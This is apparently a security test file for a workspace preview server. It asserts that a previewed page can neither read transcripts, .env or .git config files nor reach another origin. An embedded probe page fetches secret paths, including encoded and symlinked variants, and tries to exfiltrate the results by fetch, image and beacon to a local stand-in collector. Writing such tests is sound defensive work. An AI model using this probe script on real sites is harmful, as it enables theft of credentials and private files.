// A page in the workspace, shown through the preview server in real Chromium, tries to read the session
// transcripts, .env and .git/config, and to send what it finds to another origin: nothing is served and
// nothing leaves.
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { mkdir, mkdtemp, rm, symlink, writeFile } from "node:fs/promises";
import { join } from "node:path";
import { tmpdir } from "node:os";
import type { Browser, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { launchChromium, openBridgePage, screenshot } from "./helpers/index.js";
import { startTesparo, type RunningTesparo } from "./host-harness.js";

let host: RunningTesparo;
let browser: Browser;
let page: Page;
let ws: string;
let collector: Server;
/**
 * Filled by the collector with the path of every request it receives, and read at the end of the
 * first test to prove that no data arrived.
 */
const collected: string[] = [];
let collectorOrigin: string;

/**
 * The page tries each address in turn and keeps the status plus the first 40 characters of the
 * body, such as `200:{"ok":true}`. `base` is its own path up to the last slash, so
 * "/abc/index.html" gives "/abc/". Then it tries to send the results out by fetch, image and
 * beacon. `window.__results` is set after all attempts, so its presence means the probe has
 * finished. COLLECTOR is a placeholder that is replaced before the file is written.
 */
const PROBE = `<!doctype html><title>probe</title><p id="state">probing</p><script>
(async () => {
  const base = location.pathname.replace(/[^/]*$/, "");
  const tries = {
    env: "/.env",
    envLocal: "/.env.local",
    session: "/.tesparo/sessions/s1.jsonl",
    sessionUnderToken: base + ".tesparo/sessions/s1.jsonl",
    sessionEncoded: base + "%2etesparo/sessions/s1.jsonl",
    gitConfig: base + ".git/config",
    linked: base + "notes/s1.jsonl",
    plain: base + "data.json",
  };
  const results = {};
  for (const [name, url] of Object.entries(tries)) {
    try {
      const res = await fetch(url);
      results[name] = res.status + ":" + (await res.text()).slice(0, 40);
    } catch (e) {
      results[name] = "error";
    }
  }
  const sink = COLLECTOR + "/collect?d=" + encodeURIComponent(JSON.stringify(results));
  try {
    await fetch(sink, { mode: "no-cors" });
    results.exfilFetch = "sent";
  } catch (e) {
    results.exfilFetch = "blocked";
  }
  results.exfilImage = await new Promise((r) => {
    const img = new Image();
    img.onload = () => r("sent");
    img.onerror = () => r("blocked");
    img.src = sink + "&via=img";
  });
  results.exfilBeacon = navigator.sendBeacon(sink + "&via=beacon", "x") ? "queued" : "blocked";
  window.__results = results;
  document.getElementById("state").textContent = JSON.stringify(results, null, 1);
})();
</script>`;

beforeAll(async () => {
  // The address is recorded before the answer goes out, so a request counts even if the page
  // cannot read the reply. The open CORS header means that a refusal seen by the page does not
  // come from this server.
  collector = createServer((req, res) => {
    collected.push(req.url ?? "");
    res.writeHead(200, { "access-control-allow-origin": "*", "content-type": "image/gif" });
    res.end("GIF89a");
  });
  await new Promise<void>((r) => collector.listen(0, "127.0.0.1", () => r()));
  collectorOrigin = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;

  ws = await mkdtemp(join(tmpdir(), "tesparo-preview-ws-"));
  await mkdir(join(ws, ".tesparo", "sessions"), { recursive: true });
  // The word "transcript" is the marker the test searches for. It must stay within the first 40
  // characters of the line, because the probe cuts each body there; here it ends at character 38.
  await writeFile(join(ws, ".tesparo", "sessions", "s1.jsonl"), '{"type":"session","secret":"transcript"}\n');
  await writeFile(join(ws, ".env"), "API_KEY=sk-live-123\n");
  await writeFile(join(ws, ".env.local"), "API_KEY=sk-local-456\n");
  await mkdir(join(ws, ".git"));
  await writeFile(join(ws, ".git", "config"), "[remote]\n\turl = https://token@example.com/x.git\n");
  // A link whose own name has no dot but which leads into .tesparo/sessions, so a check of the
  // requested name alone would let it through.
  await symlink(join(ws, ".tesparo", "sessions"), join(ws, "notes"));
  await writeFile(join(ws, "data.json"), '{"ok":true}');
  // Written after the collector listens, because its port is part of the page. JSON.stringify
  // turns the origin into a quoted script string.
  await writeFile(join(ws, "index.html"), PROBE.replace("COLLECTOR", JSON.stringify(collectorOrigin)));

  host = await startTesparo(["--no-window", "--workspace", ws]);
  browser = await launchChromium();
  page = await openBridgePage(await browser.newPage(), host);
}, 60_000);

afterAll(async () => {
  await browser?.close();
  // stop() yields the host's exit code, so a host that does not end with 0 fails the suite here.
  expect(await host?.stop()).toBe(0);
  await rm(ws, { recursive: true, force: true });
  await new Promise((r) => collector.close(r));
});

describe("a previewed page", () => {
  it("reads neither transcripts nor secrets, and reaches no other origin", async () => {
    const url = await page.evaluate((root) => window.tesparo.getWorkspaceFileUrl(root, "index.html"), ws);
    expect(url).toMatch(/^http:\/\/127\.0\.0\.1:\d+\//);
    const probe = await browser.newPage();
    try {
      await probe.goto(url!);
      await probe.waitForFunction(() => (window as unknown as { __results?: unknown }).__results !== undefined);
      const results = await probe.evaluate(
        () => (window as unknown as { __results: Record<string, string> }).__results,
      );
      await screenshot(probe, "preview-walls-probe");
      // Either refusal, 403 or 404, will do, but a fetch that failed outright is stored as "error"
      // and does not pass. The name given to expect shows which address was let through.
      for (const name of ["env", "envLocal", "session", "sessionUnderToken", "sessionEncoded", "gitConfig", "linked"]) {
        expect(results[name], name).toMatch(/^(403|404):/);
      }
      // Looks at the bodies whatever their status, so a secret inside an error page would be
      // caught too.
      expect(JSON.stringify(results)).not.toMatch(/sk-live|sk-local|transcript|token@/);
      // The counter-check: an ordinary file is served, so the refusals above are not just a
      // preview server that answers nothing.
      expect(results.plain).toBe('200:{"ok":true}');
      expect(results.exfilFetch).toBe("blocked");
      expect(results.exfilImage).toBe("blocked");
      // The browser drops a beacon the policy forbids; whatever it said, nothing may have arrived.
      await probe.close();
      const check = await browser.newPage();
      // A direct visit proves that the collector was reachable and recording, without which an
      // empty list of "/collect" requests would say nothing. Other paths, such as a request for an
      // icon, may be in the list as well.
      await check.goto(`${collectorOrigin}/after`);
      await check.close();
      expect(collected).toContain("/after");
      expect(collected.filter((u) => u.startsWith("/collect"))).toEqual([]);
    } finally {
      if (!probe.isClosed()) await probe.close();
    }
  });

  it("has no preview address for dot files", async () => {
    // Promise.all keeps the order of the paths, so each null belongs to the path at the same
    // place. The last path goes through the symbolic link and must be refused like the dot
    // folders.
    const urls = await page.evaluate(
      async (root) =>
        Promise.all(
          [".env", ".tesparo/sessions/s1.jsonl", ".git/config", "notes/s1.jsonl"].map((p) =>
            window.tesparo.getWorkspaceFileUrl(root, p),
          ),
        ),
      ws,
    );
    expect(urls).toEqual([null, null, null, null]);
  });
});
